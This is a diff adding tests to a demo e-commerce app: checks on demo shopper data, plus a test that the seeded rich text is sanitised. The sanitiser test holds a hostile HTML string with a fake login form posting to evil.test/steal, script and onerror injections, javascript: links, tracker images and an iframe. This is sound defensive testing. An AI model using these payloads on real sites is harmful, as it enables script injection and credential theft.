@@ -1,5 +1,6 @@
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import type { DemoCatalogue } from '../demo/types';
+import { richTextCleaner } from '../security/richText';
 import { startServer, type TestServer } from '../test/helpers';
 import { stmt } from './index';
 import { demoPassword, seed } from './seed';
@@ -93,6 +94,43 @@ describe('the demo mall', () => {
     expect(home.rows?.length).toBeGreaterThan(0);
   });
 
+  const signInDemo = async (account: string) =>
+    (await demo.call('login', { loginAccount: account, loginPassword: demoPassword(), nickName: 'x' })).data as string;
+
+  it('gives the demo shoppers the identity, earnings and merchant state the my tab shows', async () => {
+    const records = await Promise.all(
+      ['13800000001', '13800000002'].map(async (account) => (await demo.call('getUserInfoApi', {}, await signInDemo(account))).data),
+    );
+    expect(records[0]).toMatchObject({ nickName: '小龙', userIdentity: 2, ttUserIdentity: { id: 2, name: '金牌会员' }, cumulativeGain: 3268.5, merchantFlag: 0 });
+    expect(records[1]).toMatchObject({ nickName: '小源', userIdentity: 0, ttUserIdentity: null, userIdentityAuditStatus: 2, merchantFlag: 2 });
+    for (const r of records as { avatar: string; accountAmount: number; userIdentityAuditFailureReason: string }[]) {
+      expect(r.avatar).toMatch(/^\/files\/demo\/avatar\/\d+\.svg$/);
+      expect(r.accountAmount).toBeGreaterThan(1000);
+    }
+    expect((records[1] as { userIdentityAuditFailureReason: string }).userIdentityAuditFailureReason).not.toBe('');
+  });
+
+  it('holds the customer service phone the my tab dials', async () => {
+    expect(await demo.call('getRuleKeyApi', { configKey: 'customer.service.phone' })).toMatchObject({ code: 200, data: '400-888-6688' });
+  });
+
+  it.each(['13800000001', '13800000002'])('gives shopper %s an address book with one default and a cart of two stores', async (account) => {
+    const token = await signInDemo(account);
+    const book = await demo.call('getAddressListApi', { pageNum: 1, pageSize: 10 }, token);
+    const addresses = book.rows as { defaultFlag: string; latitude: number | null; address: string }[];
+    expect(addresses.length).toBeGreaterThanOrEqual(2);
+    expect(addresses.map((a) => a.defaultFlag)).toEqual(['1', ...addresses.slice(1).map(() => '0')]);
+    expect(addresses.every((a) => a.latitude !== null && a.address.startsWith('陕西省'))).toBe(true);
+    const cart = await demo.call('getGoodsCartListApi', { pageNum: 1, pageSize: 10 }, token);
+    const groups = cart.rows as { storeStatus: number; status: number; ttGoodsCartList: { cartNum: number; ttGoodsAttrValue: { inventory: number } }[] }[];
+    expect(cart.total).toBe(2);
+    for (const group of groups) {
+      expect(group).toMatchObject({ storeStatus: 0, status: 0 });
+      for (const line of group.ttGoodsCartList) expect(line.cartNum).toBeLessThanOrEqual(line.ttGoodsAttrValue.inventory);
+    }
+    expect(groups.flatMap((x) => x.ttGoodsCartList).length).toBeGreaterThanOrEqual(3);
+  });
+
   it('gives every multi-combination goods a value record for each first-value choice', async () => {
     const goods = stmt(demo.db, 'SELECT id FROM goods WHERE goods_rule_type = 1').all() as { id: number }[];
     expect(goods.length).toBeGreaterThan(0);
@@ -101,5 +139,51 @@ describe('the demo mall', () => {
       const sku = attr.attr.map((a) => a.detail[0]).join(',');
       expect((await demo.call('getGoodsAttrValueInfoApi', { goodsId: id, sku })).code, `goods ${id} sku ${sku}`).toBe(200);
     }
+  });
+});
+
+describe('rich text written by the seed', () => {
+  const HOSTILE =
+    '<p style="position:fixed;inset:0" class="van-overlay" id="app">好物</p>' +
+    '<form action="https://evil.test/steal"><input type="password" name="p"><button>登录</button></form>' +
+    '<script>alert(1)</script><img src="/x.png" onerror="alert(1)"><img src="https://tracker.test/p.gif">' +
+    '<img src="//tracker.test/q.gif"><img src="data:image/gif;base64,R0lGOD"><img src="/files/demo/goods/7.svg">' +
+    '<a href="javascript:alert(1)">点我</a><a href="https://example.com/">官网</a><iframe src="https://evil.test"></iframe>' +
+    '<svg><a href="/x"><text>矢量</text></a></svg><table><tr><td colspan="2">参数</td></tr></table>';
+  const tainted: DemoCatalogue = {
+    ...tiny,
+    goods: tiny.goods.map((g) => ({ ...g, introduction: HOSTILE })),
+    banners: tiny.banners.map((b) => ({ ...b, remark: HOSTILE })),
+    contents: [{ textType: '0', content: HOSTILE }],
+  };
+  let hosted: TestServer;
+
+  beforeAll(async () => {
+    hosted = await startServer();
+    await seed(hosted.db, tainted, undefined, 'https://mall.example.com');
+  });
+  afterAll(() => hosted.close());
+
+  it('stores goods introductions, banner texts and content pages cleaned to the allowlist', async () => {
+    const intro = ((await hosted.call('getGoodsInfoApi', { id: 7 })).data as { introduction: string }).introduction;
+    const remark = ((await hosted.call('getBannerApi', { pageNum: 1, pageSize: 10 })).rows as { remark: string }[])[0].remark;
+    const content = ((await hosted.call('getContentInfoApi', { textType: '0' })).data as { content: string }).content;
+    for (const html of [intro, remark, content]) {
+      expect(html).not.toMatch(/<(script|form|input|button|iframe|svg)\b/i);
+      expect(html).not.toMatch(/\b(style|class|id|onerror|action)=/i);
+      expect(html).not.toMatch(/javascript:|tracker\.test|data:/i);
+      expect(html).toContain('<p>好物</p>');
+      expect(html).toContain('<img src="/x.png"><img src="/files/demo/goods/7.svg">');
+      expect(html).toContain('<a href="https://example.com/" rel="noopener noreferrer">官网</a>');
+      expect(html).toContain('<td colspan="2">参数</td>');
+    }
+  });
+
+  it('keeps pictures from the service host', async () => {
+    const clean = await richTextCleaner('https://mall.example.com');
+    expect(clean('<img src="https://mall.example.com/files/a.png"><img src="https://mall.example.com.evil.test/a.png">')).toBe(
+      '<img src="https://mall.example.com/files/a.png">',
+    );
+    expect((await richTextCleaner(null))('<img src="https://mall.example.com/files/a.png">')).toBe('');
   });
 });
